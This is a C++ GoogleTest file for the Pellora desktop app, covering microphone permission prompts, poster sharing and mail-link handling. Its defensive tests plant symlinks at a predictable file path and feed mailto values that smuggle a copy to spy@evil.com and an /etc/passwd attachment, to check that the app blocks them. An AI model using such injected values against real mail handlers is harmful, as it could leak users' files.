// The window services through the real application: the microphone question
// and its answers, sharing a poster with a program the user picks, and mail.

#include "app/AppTest.h"

#include "app/MainWindowController.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>

#include <chrono>
#include <fstream>
#include <thread>

namespace pellora::test {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using Json = nlohmann::json;

// Runs the real application on the test display, answers its windows with key presses and checks
// both what the page is told and what is left outside it. The page's calls are written into the
// start page before the launch, and their outcomes come back as events, each a name with three
// arguments. Stored answers are read from the settings file of the home folder in use. Files and
// links handed to other programs are recorded in a text file, one per line, which is polled
// because those programs run on their own time.
std::vector<std::string> linesOf(const fs::path& file, std::size_t count, std::chrono::milliseconds timeout = 15s)
{
    return pollUntil(
        [&] {
            // Starts from an empty list in every round, since the whole file is read again; a file
            // that does not exist yet counts as no lines.
            std::vector<std::string> lines;
            std::ifstream in(file);
            for (std::string line; std::getline(in, line);) lines.push_back(line);
            return lines;
        },
        [&](const auto& lines) { return lines.size() >= count; }, timeout);
}

// Parsing without exceptions turns a missing or broken file into a value that is no object, so it
// reads as "nothing stored", just like an absent key.
std::optional<std::string> storedMicrophoneAnswer(const fs::path& home)
{
    std::ifstream in(home / ".config/Pellora/defaults.json");
    auto stored = Json::parse(in, nullptr, false);
    if (!stored.is_object() || !stored.contains("pellora.microphone")) return std::nullopt;
    return stored["pellora.microphone"].get<std::string>();
}

using WindowServicesTest = AppTest;

TEST_F(WindowServicesTest, TheMicrophoneQuestionAndItsAnswers)
{
    struct {
        const char* name;
        std::vector<std::string> keys;
        Json event;
        std::optional<std::string> stored;
    } cases[] = {
        {"enterGrants", {"Return"}, {"mic_granted", "", "", ""}, "authorized"},
        {"notAllowed", {"shift+Tab", "Return"}, {"mic_denied", "", "", ""}, "denied"},
        // Nothing stored, and the page told so: it asks again rather than take a no.
        {"closedUnanswered", {"Escape"}, {"mic_denied", "unanswered", "", ""}, std::nullopt},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // A home of its own for each case: an answer stored by one would keep the question from
        // appearing in the next.
        TempDir caseHome;
        TestHttpServer caseCollector{[](TestHttpServer::Exchange& exchange) { exchange.respond(204); }};
        TempDir caseResources;
        // Two requests while the question is up share its one answer.
        caseResources.write("www/index.html", reportingPage(caseCollector, "call('requestMic'); call('requestMic');"));
        AppProcess app({.home = caseHome.path(), .resources = caseResources.path()});
        auto question = display.waitForWindow(app.pid(), micQuestion, 15s);
        ASSERT_TRUE(question) << app.output();
        for (const auto& keys : c.keys) display.typeKeys(*question, keys);
        // Both requests must be answered, and with the same event, although the keys were typed
        // into one window only.
        auto events = eventsAfterStart(caseCollector, 2);
        EXPECT_EQ(events, (std::vector<Json>{c.event, c.event})) << app.output();
        EXPECT_TRUE(display.waitUntilHidden(app.pid(), micQuestion, 15s));
        EXPECT_EQ(storedMicrophoneAnswer(caseHome.path()), c.stored);
    }
}

TEST_F(WindowServicesTest, AnAnswerGivenBeforeIsGivenAgainWithoutAsking)
{
    for (const char* stored : {"authorized", "denied"}) {
        TempDir caseHome;
        caseHome.write(".config/Pellora/defaults.json", Json{{"pellora.microphone", stored}}.dump());
        TestHttpServer caseCollector{[](TestHttpServer::Exchange& exchange) { exchange.respond(204); }};
        TempDir caseResources;
        caseResources.write("www/index.html", reportingPage(caseCollector, "call('requestMic');"));
        AppProcess app({.home = caseHome.path(), .resources = caseResources.path()});
        auto events = eventsAfterStart(caseCollector, 1);
        // Compared as a std::string, because == on two char pointers would compare addresses.
        const char* expected = std::string(stored) == "authorized" ? "mic_granted" : "mic_denied";
        EXPECT_EQ(events, (std::vector<Json>{{expected, "", "", ""}})) << app.output();
        // Looked at only once the answer has arrived, so the request has been handled by then.
        for (const auto& window : display.windowsOf(app.pid())) EXPECT_NE(window.title, micQuestion);
    }
}

TEST_F(WindowServicesTest, APosterIsSharedWithTheProgramTheUserPicks)
{
    // Both image types get the recording program, whose list of opened files is read further down.
    auto opened = recordOpenedFiles(home.path(), {"image/png", "image/jpeg"});
    // A link planted where the poster will be written must not be followed.
    fs::create_directories(home / "run/pellora");
    fs::permissions(home / "run/pellora", fs::perms::owner_all);
    home.write("victim.txt", "keep me");
    auto now = std::chrono::duration_cast<std::chrono::seconds>(std::chrono::system_clock::now().time_since_epoch());
    // One link for each second from now to now + 29: with now = 1000 the names run from
    // pellora-share-1000.png to pellora-share-1029.png. A poster named after the second it is
    // shared in meets one of them within that span.
    for (int later = 0; later < 30; ++later)
        fs::create_symlink(home / "victim.txt",
                           home / "run/pellora" / ("pellora-share-" + std::to_string(now.count() + later) + ".png"));
    // A poster shared two days ago goes when the application starts.
    const fs::path old = home.write("run/pellora/pellora-share-" + std::to_string(now.count() - 172800) + ".png", "old");
    // 172800 s is 2 × 24 × 3600. The file was written just now, so its access and modification
    // times are set back as well, to agree with the age in its name.
    const timespec twoDaysAgo[2] = {{now.count() - 172800, 0}, {now.count() - 172800, 0}};
    ASSERT_EQ(::utimensat(AT_FDCWD, old.c_str(), twoDaysAgo, 0), 0);

    // The first is not base64, the second has a space inside its base64 text, and the third lacks
    // the "data:" prefix. Only the last is accepted, with its type in capitals; its payload
    // decodes to "hello".
    writeStartPage(R"(
        call('shareImage', ['data:image/svg+xml,<svg/>']);
        call('shareImage', ['data:image/png;base64,aGVs bG8=']);
        call('shareImage', ['text/plain,aGVsbG8=']);
        call('shareImage', ['data:image/PNG;base64,aGVsbG8=']);)");
    auto app = launch();
    // All four outcomes are in before any key is pressed, so the "1" of the last reports that the
    // poster was ready to share, not that a program was picked.
    auto events = eventsAfterStart(4);
    EXPECT_EQ(events, (std::vector<Json>{{"share_done", "0", "海报解码失败", ""},
                                         {"share_done", "0", "海报解码失败", ""},
                                         {"share_done", "0", "海报数据无效", ""},
                                         {"share_done", "1", "", ""}}))
        << app->output();
    auto chooser = display.waitForWindow(app->pid(), "分享海报", 15s);
    ASSERT_TRUE(chooser) << app->output();
    display.typeKeys(*chooser, "Return");  // the default program
    auto files = linesOf(opened, 1);
    ASSERT_EQ(files.size(), 1u) << app->output();
    fs::path poster = files[0];
    EXPECT_EQ(poster.parent_path(), home / "run/pellora");
    EXPECT_TRUE(poster.filename().string().starts_with("pellora-share-"));
    EXPECT_EQ(poster.extension(), ".png");
    // Asks about the entry itself, while the reads and the stat below would follow a link.
    // Together with the unchanged victim.txt it shows that the planted link was replaced or
    // avoided, not written through.
    EXPECT_FALSE(fs::is_symlink(poster));
    EXPECT_EQ(readFile(poster), "hello");
    EXPECT_EQ(readFile(home / "victim.txt"), "keep me");
    struct stat info {};
    ASSERT_EQ(stat(poster.c_str(), &info), 0);
    // The mask drops the file type bits and leaves the permissions: read and write for the owner,
    // nothing for others.
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    // The removal may come at any time after the start, so it gets up to 10 s; the loop ends
    // either way and the check after it decides.
    for (auto deadline = std::chrono::steady_clock::now() + 10s; fs::exists(old) && std::chrono::steady_clock::now() < deadline;)
        std::this_thread::sleep_for(50ms);
    EXPECT_FALSE(fs::exists(old));
}

TEST_F(WindowServicesTest, MailOpensTheMailProgram)
{
    auto opened = recordOpenedURLs(home.path());
    // Of the six calls three open a mail program: the first, the one with an empty recipient, and
    // the first link. In the last link %3F decodes to a question mark, which makes the recipient
    // invalid.
    writeStartPage(R"(
        call('sendMail', ['help@pellora.cn', '反馈', 'Tom & Jerry = 2 cats']);
        call('sendMail', ['']);
        call('sendMail', ['victim@x.com?cc=spy@evil.com&attach=/etc/passwd', 'hi', '']);
        call('sendMail', ['victim@x.com,spy@evil.com', 'hi', '']);
        call('openPayUrl', ['mailto:victim@x.com?cc=spy@evil.com&attach=/etc/passwd&subject=hi']);
        call('openPayUrl', ['mailto:victim@x.com%3Fattach=%2Fetc%2Fpasswd']);)");
    auto app = launch();
    // A recipient that carries more of the link, or a second recipient,
    // composes nothing: the page hears of it from "sendMail", the log from a link.
    EXPECT_EQ(eventsAfterStart(2), (std::vector<Json>{{"mail_failed", "", "", ""}, {"mail_failed", "", "", ""}}))
        << app->output();
    auto lines = linesOf(opened, 3);
    // The programs may record their links in any order; sorting puts the one without a recipient
    // first, as "?" comes before letters.
    std::sort(lines.begin(), lines.end());
    // Subject and body are percent-encoded, so the "&" and "=" of the text become %26 and %3D and
    // cannot be taken for the separators of the link's fields.
    EXPECT_EQ(lines, (std::vector<std::string>{
                         "mailto:?to=&subject=&body=",
                         "mailto:help@pellora.cn?to=help@pellora.cn&subject=%E5%8F%8D%E9%A6%88"
                         "&body=Tom%20%26%20Jerry%20%3D%202%20cats",
                         // A link keeps its recipient and subject; the copy and the attachment are gone.
                         "mailto:victim@x.com?to=victim@x.com&subject=hi&body=",
                     }))
        << app->output();
    EXPECT_NE(app->output().find("PelloraMac: 不打开邮件链接：收件人地址无效"), std::string::npos) << app->output();
}

}  // namespace
}  // namespace pellora::test
